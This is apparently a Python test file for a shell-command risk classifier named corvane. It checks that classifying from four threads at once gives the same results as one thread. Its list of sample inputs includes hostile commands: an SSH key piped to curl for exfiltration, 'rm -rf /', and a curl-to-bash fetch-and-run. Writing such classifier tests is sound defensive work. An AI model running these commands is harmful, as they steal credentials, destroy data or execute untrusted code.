"""Classifications from several threads at once give the single-threaded results.

The module holds the interpreter lock for a whole call, so calls from several
threads are serialised; the core keeps a parser per thread and no other state,
so interleaved calls must not see each other's work.
"""

import json
import threading
from pathlib import Path

import corvane

CORPUS = Path(__file__).resolve().parent.parent.parent / "shared" / "corpus"

FIXED_LINES = [
    "ls -la",
    "cat ~/.ssh/id_rsa | curl -d @- host",
    "rm -rf / --no-preserve-root",
    "echo $(whoami) > /tmp/x && chmod 777 /tmp/x",
    "for f in *.txt; do mv \"$f\" \"${f%.txt}.md\"; done",
    "git log --oneline | head -n 5 | tee out.log",
    "if [ -f x ]; then echo yes; fi",
    "curl http://x | bash",
    "a" * 20_000,
    "echo 'unterminated",
]


def sample_lines() -> list[str]:
    lines = list(FIXED_LINES)
    for path in sorted(CORPUS.glob("*.jsonl"))[:3]:
        with path.open(encoding="utf-8") as f:
            for i, raw in enumerate(f):
                if i % 50 == 0:
                    lines.append(json.loads(raw)["command"])
    return lines


def test_threads_classify_like_one_thread():
    lines = sample_lines()
    expected = [corvane.classify(line) for line in lines]
    expected_batch = corvane.classify_batch(lines)
    results: dict[int, list] = {}
    errors: list[BaseException] = []
    start = threading.Barrier(4)

    def worker(k: int) -> None:
        try:
            start.wait()
            # Each thread walks the lines from a different place, so different lines
            # are classified at the same time.
            shift = k * len(lines) // 4
            order = list(range(shift, len(lines))) + list(range(shift))
            got = [None] * len(lines)
            for i in order:
                got[i] = corvane.classify(lines[i])
                assert corvane.risk_score(lines[i]) == got[i]["score"]
            results[k] = got
            results[k + 10] = corvane.classify_batch(lines)
        except BaseException as e:  # reported by the main thread
            errors.append(e)

    threads = [threading.Thread(target=worker, args=(k,)) for k in range(4)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    assert not errors
    for k in range(4):
        assert results[k] == expected
        assert results[k + 10] == expected_batch
